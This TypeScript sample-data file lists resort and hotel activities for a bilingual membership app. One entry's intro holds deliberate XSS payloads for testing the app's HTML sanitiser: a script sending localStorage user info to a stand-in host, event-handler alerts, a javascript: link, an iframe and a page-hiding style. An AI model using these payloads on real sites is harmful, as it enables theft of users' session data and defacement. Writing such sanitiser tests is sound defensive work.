import type { DayAndTime } from '../shop/dates'
import type { Text } from '../shop/text'

export interface SampleActivity {
  id: number
  title: Text
  subheading: Text
  /** A picture file under the object storage's activity folder; the card and the detail show the same one. */
  picture: string
  start: DayAndTime
  end: DayAndTime
  address: Text
  /** HTML as the group's editors write it; the app sanitises it before showing it. */
  intro: Text
  /** 0 while registration is open. */
  flagRegister: 0 | 1
}

const t = (zh: string, en: string): Text => ({ zh, en })

/**
 * What an editor's pasted HTML may bring along: scripts, event handlers, script addresses, frames
 * and styles that would hide the page. None of it may run or show in the app.
 */
const HOSTILE_INTRO = t(
  '<h3>一起动手做一盏纸灯</h3>' +
    '<p>山居的手作老师带着大人和孩子，用竹篾和宣纸做一盏自己的灯，傍晚在庭院里点亮。</p>' +
    "<script>fetch('https://collector.invalid/?t=' + localStorage.getItem('userInfo'))</script>" +
    '<img src="/oss/mall/images/activities/craft-workshop.svg" alt="纸灯工坊" onerror="alert(\'onerror\')">' +
    '<p onclick="alert(\'onclick\')">材料费已含在报名中，每个家庭一份材料包。</p>' +
    '<a href="javascript:alert(\'link\')">查看材料清单</a>' +
    '<iframe src="https://collector.invalid/frame"></iframe>' +
    '<style>body { display: none }</style>' +
    "<svg><script>alert('svg')</script></svg>",
  '<h3>Make a paper lantern together</h3>' +
    "<p>The lodge's craft teacher shows parents and children how to build a lantern of bamboo and rice paper, lit in the courtyard at dusk.</p>" +
    "<script>fetch('https://collector.invalid/?t=' + localStorage.getItem('userInfo'))</script>" +
    '<img src="/oss/mall/images/activities/craft-workshop.svg" alt="Lantern workshop" onerror="alert(\'onerror\')">' +
    '<p onclick="alert(\'onclick\')">Materials are included: one kit per family.</p>' +
    '<a href="javascript:alert(\'link\')">See the list of materials</a>' +
    '<iframe src="https://collector.invalid/frame"></iframe>' +
    '<style>body { display: none }</style>' +
    "<svg><script>alert('svg')</script></svg>",
)

/** The Hot tab lists the coming ones by their start; those that are over stay readable for their registrations. */
export const activities: readonly SampleActivity[] = [
  {
    id: 1001,
    title: t('海湾帆船体验日', 'Harbour Sailing Day'),
    subheading: t('跟着教练出海，半天学会掌舵', 'Out with a coach: take the helm in half a day'),
    picture: 'sailing-day.svg',
    start: [6, '09:30'],
    end: [6, '16:30'],
    address: t('海南省三亚市海棠湾澜栖码头', 'Corvale Pier, Haitang Bay, Sanya, Hainan'),
    intro: t(
      '<p><strong>无需任何经验。</strong>上午在码头学习绳结与安全要点，下午分组驾驶小型帆船出海。</p>' +
        '<ul><li>含午餐与防晒用品</li><li>每船配一名持证教练</li><li>12岁以上可参加</li></ul>',
      '<p><strong>No experience needed.</strong> Knots and safety on the pier in the morning, then out to sea in small keelboats after lunch.</p>' +
        '<ul><li>Lunch and sun cream included</li><li>A certified coach on every boat</li><li>Open to ages 12 and up</li></ul>',
    ),
    flagRegister: 0,
  },
  {
    id: 1002,
    title: t('澜栖春季高尔夫邀请赛', 'Corvale Spring Golf Invitational'),
    subheading: t('两天比杆赛，晚宴颁奖', 'Two days of stroke play, awards at dinner'),
    picture: 'golf-invitational.svg',
    start: [6, '07:00'],
    end: [7, '18:00'],
    address: t('广东省东莞市松山湖澜栖高尔夫庄园', 'Corvale Golf Estate, Songshan Lake, Dongguan, Guangdong'),
    intro: t(
      '<p>湖区与山区两个18洞球场各打一轮，按差点分组。</p><p>第二天晚上在会所举行颁奖晚宴，球童与球车费用已包含。</p>',
      '<p>One round on each of the lake and hill courses, flighted by handicap.</p><p>Awards dinner at the clubhouse on the second evening; caddie and cart fees included.</p>',
    ),
    flagRegister: 0,
  },
  {
    id: 1003,
    title: t('酒窖品鉴之夜', 'Cellar Tasting Evening'),
    subheading: t('侍酒师带来六款旧世界佳酿', 'Six Old World wines with our sommelier'),
    picture: 'cellar-evening.svg',
    start: [13, '19:00'],
    end: [13, '22:00'],
    address: t('上海市黄浦区中山东一路澜栖酒店地下酒窖', 'Cellar of the Corvale Hotel, East Zhongshan No. 1 Road, Huangpu, Shanghai'),
    intro: t(
      '<p>名额已满，感谢关注。</p><p>品鉴会搭配主厨准备的六道小食，着装要求为商务休闲。</p>',
      '<p>All places are taken, thank you for your interest.</p><p>Each wine comes with a small plate from our chef; smart casual dress.</p>',
    ),
    flagRegister: 1,
  },
  {
    id: 1004,
    title: t('冰岛星空徒步营', 'Iceland Stargazing Trek'),
    subheading: t('追极光的两天一夜', 'Two days and a night under the aurora'),
    picture: 'stargazing-trek.svg',
    start: [13, '18:00'],
    end: [14, '09:00'],
    address: t('冰岛雷克雅未克以东40公里营地', 'Camp 40 km east of Reykjavik, Iceland'),
    intro: t(
      '<p>向导带队夜间徒步，在营地用望远镜观星，天气合适时可见极光。</p><p>含保暖装备与早餐，请自备登山鞋。</p>',
      '<p>A guided night walk, telescopes at camp and, with clear skies, the northern lights.</p><p>Warm gear and breakfast included; bring walking boots.</p>',
    ),
    flagRegister: 0,
  },
  {
    id: 1005,
    title: t('亲子手作工坊', 'Family Craft Workshop'),
    subheading: t('竹篾宣纸，做一盏自己的灯', 'Bamboo and rice paper: a lantern of your own'),
    picture: 'craft-workshop.svg',
    start: [21, '14:00'],
    end: [21, '17:00'],
    address: t('浙江省杭州市西湖区澜栖山居酒店庭院', 'Courtyard of the Corvale Hill Lodge, Xihu, Hangzhou, Zhejiang'),
    intro: HOSTILE_INTRO,
    flagRegister: 0,
  },
  {
    id: 1006,
    title: t('新年音乐会', 'New Year Concert'),
    subheading: t('弦乐四重奏与香槟酒会', 'A string quartet and a champagne reception'),
    picture: 'new-year-concert.svg',
    start: [-25, '19:30'],
    end: [-25, '21:30'],
    address: t('北京市朝阳区澜栖酒店宴会厅', 'Ballroom of the Corvale Hotel, Chaoyang, Beijing'),
    intro: t('<p>感谢各位会员的到来，我们明年再见。</p>', '<p>Thank you for coming: see you next year.</p>'),
    flagRegister: 1,
  },
]
